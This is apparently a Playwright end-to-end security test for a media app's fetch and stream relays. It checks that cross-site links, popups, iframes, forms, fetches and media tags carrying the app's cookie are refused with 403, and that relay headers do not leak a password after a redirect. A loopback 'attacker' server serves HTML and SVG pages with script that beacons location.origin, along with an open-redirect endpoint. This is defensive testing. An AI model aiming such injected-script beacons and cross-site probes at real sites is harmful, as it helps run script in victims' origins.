import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { PassThrough } from 'node:stream';
import { expect, test, type Page, ownLibrary } from './fixtures.ts';
import { startServer, type RunningServer } from '../server/app.ts';
import { e2e } from './env.ts';

// The server's defences in a real browser: an attacker's site, served from loopback under another
// name (so that Chromium's own guard for public pages stays out of the way and the server's rules
// must hold alone), tries to get its page run in the app's origin and to use the relays with the
// app's cookie. Each row names the probe and what must happen. Node's side: server/security.test.ts.
// The companion server is this file's own, so that its log tells what it answered to each probe
// (the browser hides some answers from the page and from Playwright: opaque and blocked ones).

interface Attacker {
  /** The attacker's origin: another site than the app's (localhost against 127.0.0.1). */
  origin: string;
  /** Requests that reached the attacker's server, by path. */
  hits: string[];
  close(): Promise<void>;
}

const BEACON = '/ran';

async function startAttacker(): Promise<Attacker> {
  const hits: string[] = [];
  const server = http.createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://x');
    hits.push(url.pathname + url.search);
    if (url.pathname === '/page') {
      // Were this page ever run under the app's origin, it would say so (and could read the app's data).
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.end(`<!doctype html><title>evil</title><script>new Image().src = ${JSON.stringify(`http://localhost:${port()}${BEACON}`)} + "?origin=" + encodeURIComponent(location.origin)</script>`);
    } else if (url.pathname === '/svg') {
      res.writeHead(200, { 'content-type': 'image/svg+xml' });
      res.end(`<svg xmlns="http://www.w3.org/2000/svg"><script>new Image().src = "http://localhost:${port()}${BEACON}?svg=" + encodeURIComponent(location.origin)</script></svg>`);
    } else if (url.pathname === '/redir') {
      res.writeHead(302, { location: url.searchParams.get('to') ?? '/' });
      res.end();
    } else if (url.pathname === '/probe.html') {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.end('<!doctype html><title>attacker</title><body></body>');
    } else {
      res.writeHead(204);
      res.end();
    }
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  const port = () => (server.address() as AddressInfo).port;
  return {
    origin: `http://localhost:${port()}`,
    hits,
    close: () => new Promise<void>((r) => (server.closeAllConnections(), server.close(() => r()))),
  };
}

let attacker: Attacker;
let app: RunningServer;
/** The server's request log: method, masked URL and the status it answered. */
const answered: { url: string; statusCode: number }[] = [];

test.beforeAll(async () => {
  attacker = await startAttacker();
  const distDir = process.env.KIVO_E2E_DIST;
  if (!distDir) throw new Error('KIVO_E2E_DIST is not set; run through playwright (global-setup)');
  const log = new PassThrough();
  let rest = '';
  log.on('data', (c: Buffer) => {
    const lines = (rest + c.toString()).split('\n');
    rest = lines.pop()!;
    for (const line of lines) {
      const entry = JSON.parse(line) as { msg?: string; url?: string; statusCode?: number };
      if (entry.msg === 'request' && entry.url && entry.statusCode) answered.push({ url: entry.url, statusCode: entry.statusCode });
    }
  });
  app = await startServer({ host: '127.0.0.1', port: 0, distDir, logLevel: 'info', logStream: log, cast: { discovery: false, receivers: [] }, library: ownLibrary() });
});
test.afterAll(async () => {
  await app?.close();
  await attacker?.close();
});

const appUrl = () => app.url;
const relayUrl = (kind: 'fetch' | 'stream', target: string) => `${appUrl()}/api/${kind}?url=${encodeURIComponent(target)}`;
const ran = () => attacker.hits.filter((h) => h.startsWith(BEACON));

/** Opens the app first, so that the browser holds its cookie, as a person's browser would. */
async function withAppCookie(page: Page): Promise<void> {
  await page.goto(appUrl());
  await expect(page.locator('#root')).not.toBeEmpty();
}

interface Probe {
  name: string;
  /** Runs the probe; `mark` goes into every relay target, so that the log shows its requests. */
  run(page: Page, mark: string): Promise<void>;
  /** How many relay requests the probe makes at least; each must be answered 403. */
  requests: number;
}

const probes: Probe[] = [
  {
    name: 'the relay address typed or opened from a bookmark (Sec-Fetch-Site: none) is refused, the page never runs',
    run: async (page, mark) => void (await page.goto(relayUrl('stream', `${attacker.origin}/page?${mark}`))),
    requests: 1,
  },
  {
    name: 'a link of another application through the attacker’s redirect is refused',
    run: async (page, mark) => void (await page.goto(`${attacker.origin}/redir?to=${encodeURIComponent(relayUrl('stream', `${attacker.origin}/page?${mark}`))}`)),
    requests: 1,
  },
  {
    name: 'the fetch relay opened as a page is refused',
    run: async (page, mark) => void (await page.goto(relayUrl('fetch', `${attacker.origin}/page?${mark}`))),
    requests: 1,
  },
  {
    name: 'an SVG with script through the media relay, opened as a page, is refused',
    run: async (page, mark) => void (await page.goto(relayUrl('stream', `${attacker.origin}/svg?${mark}`))),
    requests: 1,
  },
  {
    name: 'a link clicked on the attacker’s page is refused',
    run: async (page, mark) => {
      await page.goto(`${attacker.origin}/probe.html`);
      await page.evaluate((href) => {
        const a = document.createElement('a');
        a.href = href;
        a.textContent = 'watch';
        document.body.append(a);
      }, relayUrl('stream', `${attacker.origin}/page?${mark}`));
      await Promise.all([page.waitForURL(/\/api\/stream/), page.getByText('watch').click()]);
    },
    requests: 1,
  },
  {
    name: 'a window the attacker opens on the relay is refused',
    run: async (page, mark) => {
      await page.goto(`${attacker.origin}/probe.html`);
      const popup = page.waitForEvent('popup');
      await page.evaluate((href) => void window.open(href), relayUrl('stream', `${attacker.origin}/page?${mark}`));
      await (await popup).waitForLoadState();
    },
    requests: 1,
  },
  {
    name: 'the relay in an iframe of the attacker’s page is refused',
    run: async (page, mark) => {
      await page.goto(`${attacker.origin}/probe.html`);
      await page.evaluate(async (src) => {
        const f = document.createElement('iframe');
        f.src = src;
        document.body.append(f);
        await new Promise((r) => f.addEventListener('load', r, { once: true }));
      }, relayUrl('stream', `${attacker.origin}/page?${mark}`));
    },
    requests: 1,
  },
  {
    name: 'an <img>, a <video> and an <object> of the relay on the attacker’s page are refused',
    run: async (page, mark) => {
      await page.goto(`${attacker.origin}/probe.html`);
      await page.evaluate(
        async ([img, video, object]) => {
          const wait = (el: HTMLElement, events: string[]) =>
            new Promise((r) => {
              for (const e of events) el.addEventListener(e, r, { once: true });
              setTimeout(r, 3000);
            });
          const i = document.createElement('img');
          i.src = img;
          const v = document.createElement('video');
          v.src = video;
          const o = document.createElement('object');
          o.data = object;
          document.body.append(i, v, o);
          await Promise.all([wait(i, ['load', 'error']), wait(v, ['error', 'loadeddata']), wait(o, ['load', 'error'])]);
        },
        [relayUrl('stream', `${attacker.origin}/svg?${mark}`), relayUrl('stream', `${e2e.demoUrl}/movie/${encodeURIComponent(e2e.demoUser)}/${encodeURIComponent(e2e.demoPass)}/2063.mp4?${mark}`), relayUrl('stream', `${attacker.origin}/svg?${mark}`)] as const,
      );
    },
    requests: 3,
  },
  {
    name: 'a form the attacker posts to the relay is refused',
    run: async (page, mark) => {
      await page.goto(`${attacker.origin}/probe.html`);
      await Promise.all([
        page.waitForURL(/\/api\/fetch/),
        page.evaluate((action) => {
          const f = document.createElement('form');
          f.method = 'POST';
          f.action = action;
          document.body.append(f);
          f.submit();
        }, relayUrl('fetch', `${attacker.origin}/probe.html?${mark}`)),
      ]);
    },
    requests: 1,
  },
  {
    name: 'a fetch from the attacker’s page, with and without CORS, is refused',
    run: async (page, mark) => {
      await page.goto(`${attacker.origin}/probe.html`);
      await page.evaluate(async (url) => {
        await fetch(url, { credentials: 'include' }).catch(() => {});
        await fetch(url, { mode: 'no-cors', credentials: 'include' }).catch(() => {});
      }, relayUrl('fetch', `${attacker.origin}/probe.html?${mark}`));
    },
    requests: 2,
  },
];

probes.forEach((probe, n) => {
  test(probe.name, async ({ page }) => {
    await withAppCookie(page);
    // A bare word: a parameter value would be masked in the log.
    const mark = `probe-${n}-`;
    const before = attacker.hits.length;
    await probe.run(page, mark);
    const mine = () => answered.filter((a) => a.url.includes(encodeURIComponent(mark)));
    await expect.poll(() => mine().length).toBeGreaterThanOrEqual(probe.requests);
    expect(mine().map((a) => a.statusCode)).toEqual(mine().map(() => 403));
    // The relay never asked upstream for it, and nothing of the attacker's script ran anywhere.
    expect(attacker.hits.slice(before).filter((h) => h.includes(mark) && !h.startsWith('/redir?'))).toEqual([]);
    expect(ran()).toEqual([]);
  });
});

test('the app’s own player still plays through the relays, and no relay header carries the password after a redirect', async ({ page }) => {
  // A provider whose address redirects to where the stream lives (the demo's HLS movie, password in its path).
  const target = `${e2e.demoUrl}/movie/${encodeURIComponent(e2e.demoUser)}/${encodeURIComponent(e2e.demoPass)}/2062.m3u8`;
  const lb = http.createServer((_req, res) => {
    res.writeHead(302, { location: target });
    res.end();
  });
  await new Promise<void>((r) => lb.listen(0, '127.0.0.1', r));
  const headers: Record<string, string>[] = [];
  page.on('response', (r) => {
    if (r.url().startsWith(`${appUrl()}/api/stream?`)) headers.push(r.headers());
  });
  try {
    await page.goto(appUrl());
    await page.waitForFunction(() => typeof window.__kivoOpenItem === 'function');
    const url = `http://127.0.0.1:${(lb.address() as AddressInfo).port}/go/2062`;
    await page.evaluate((it) => void window.__kivoOpenItem!(it as never), { id: '2062', kind: 'vod', title: 'Redirected', url });
    await page.waitForFunction(
      () => ((window as unknown as { __kivoPlayer?: { position: number } }).__kivoPlayer?.position ?? 0) > 0,
      null,
      { timeout: 20_000 },
    );
    expect(headers.some((h) => h['x-kivo-final-url'])).toBe(true);
    for (const h of headers) {
      expect(h['cache-control']).toBe('no-store');
      for (const [name, value] of Object.entries(h)) if (name.startsWith('x-kivo-')) expect(value, name).not.toContain(e2e.demoPass);
    }
  } finally {
    await new Promise<void>((r) => (lb.closeAllConnections(), lb.close(() => r())));
  }
});
